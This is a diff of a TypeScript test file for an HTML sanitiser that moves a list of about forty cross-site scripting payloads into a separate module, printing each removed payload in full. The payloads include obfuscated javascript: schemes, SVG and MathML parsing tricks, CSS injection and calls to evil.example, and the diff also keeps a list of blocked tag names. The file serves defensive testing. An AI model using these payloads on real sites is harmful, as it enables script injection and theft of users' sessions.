@@ -12,52 +12,9 @@ import {
 } from '@/core/htmlCleaner'
 import { BRIDGE_GLOBAL } from '@shared/bridge'
 import { setLogSink } from '@/utils/logger'
+import { ATTACKS } from './htmlAttacks'
 
 setLogSink(null)
-
-// Known ways of getting script into a page through "cleaned" HTML.
-const ATTACKS: [string, string][] = [
-  ['script element', '<p>a</p><script>window.__pwned=1</script>'],
-  ['script in upper case', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
-  ['inline handler', '<img src="https://img.example/a.png" onerror="window.__pwned=1">'],
-  ['handler in mixed case', '<div OnMouseOver="window.__pwned=1">x</div>'],
-  ['script scheme', '<a href="javascript:window.__pwned=1">x</a>'],
-  ['script scheme in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
-  ['script scheme after blanks', '<a href="   javascript:alert(1)">x</a>'],
-  ['script scheme with a tab inside', '<a href="java\tscript:alert(1)">x</a>'],
-  ['script scheme with a newline inside', '<a href="java\nscript:alert(1)">x</a>'],
-  ['script scheme with entity tab', '<a href="java&#x09;script:alert(1)">x</a>'],
-  ['script scheme as decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
-  ['script scheme as hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">x</a>'],
-  ['script scheme with a leading control character', '<a href="\u0001javascript:alert(1)">x</a>'],
-  ['vbscript scheme', '<a href="vbscript:msgbox(1)">x</a>'],
-  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
-  ['svg data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
-  ['svg onload', '<svg onload="window.__pwned=1"><circle r="4"/></svg>'],
-  ['svg xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
-  ['svg animate', '<svg><animate attributeName="href" values="javascript:alert(1)"/><set attributeName="onmouseover" to="alert(1)"/></svg>'],
-  ['svg script', '<svg><script>window.__pwned=1</script></svg>'],
-  ['math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
-  ['form with formaction', '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">go</button><input name="x"></form>'],
-  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
-  ['iframe src', '<iframe src="javascript:alert(1)"></iframe>'],
-  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
-  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
-  ['base element', '<base href="javascript:alert(1)//"><a href="/x">x</a>'],
-  ['link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
-  ['style element', '<style>@import "https://evil.example/x.css"; body{background:url(javascript:alert(1))}</style><p>a</p>'],
-  ['style url', '<div style="background-image: url(javascript:alert(1))">x</div>'],
-  ['style expression', '<div style="width: expression(alert(1))">x</div>'],
-  ['style escape', '<div style="background:\\75rl(javascript:alert(1))">x</div>'],
-  ['style overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">x</div>'],
-  ['style behavior', '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>'],
-  ['srcset with script scheme', '<img src="https://img.example/a.png" srcset="javascript:alert(1) 1x">'],
-  ['video handler', '<video src="https://v.example/a.mp4" onloadstart="alert(1)" poster="javascript:alert(1)"></video>'],
-  ['noscript parse trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
-  ['template', '<template><script>alert(1)</script></template>'],
-  ['relative link to a page route', '<a href="#/trade?guest=1">x</a>'],
-  ['protocol-relative link', '<a href="//evil.example/x">x</a>'],
-]
 
 const DANGEROUS_TAGS = 'script,iframe,frame,frameset,object,embed,form,input,button,base,meta,link,style,svg,math,animate,set,template,noscript'
 
